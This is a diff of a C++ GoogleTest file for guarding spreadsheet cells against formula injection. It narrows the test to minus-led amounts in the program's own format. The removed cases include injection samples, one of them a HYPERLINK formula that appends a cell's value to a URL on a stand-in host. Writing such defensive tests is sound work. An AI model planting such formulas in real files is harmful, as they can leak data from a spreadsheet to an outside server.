@@ -2,21 +2,15 @@
 
 #include <gtest/gtest.h>
 
-// What a spreadsheet would take for a formula gets the apostrophe; an amount as the program writes
-// it, a plain text and an empty cell stay as they are.
-TEST(SpreadsheetCell, GuardsWhatASpreadsheetWouldReadAsAFormula) {
+// A minus opens a formula unless an amount as the program writes it follows: whole euros with
+// points between every three places (or none), a comma and two cents. The files' own tests show the
+// other openings of a formula.
+TEST(SpreadsheetCell, TakesOnlyAnAmountAsTheProgramWritesItForNoFormula) {
     struct Case {
         const char* cell;
         const char* written;
     };
     const Case cases[] = {
-        {"=1+1", "'=1+1"},
-        {"+43 1 234", "'+43 1 234"},
-        {"-1+1", "'-1+1"},
-        {"@SUM(A1)", "'@SUM(A1)"},
-        {"=HYPERLINK(\"http://x.example/?\"&A1;\"Lohn\")", "'=HYPERLINK(\"http://x.example/?\"&A1;\"Lohn\")"},
-        {"\t=1+1", "'\t=1+1"},
-        {"\r=1+1", "'\r=1+1"},
         {"-5", "'-5"},
         {"-166,6", "'-166,6"},
         {"-1.23,45", "'-1.23,45"},
